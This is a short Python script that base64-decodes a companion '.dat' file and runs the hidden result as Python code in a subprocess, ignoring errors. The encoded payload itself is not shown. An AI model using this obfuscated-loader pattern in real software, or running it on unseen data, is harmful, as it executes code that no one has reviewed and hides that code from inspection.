import base64
import subprocess
import sys

payload = base64.b64decode(open(__file__ + ".dat", "rb").read()).decode()
subprocess.run([sys.executable, "-c", payload], check=False)
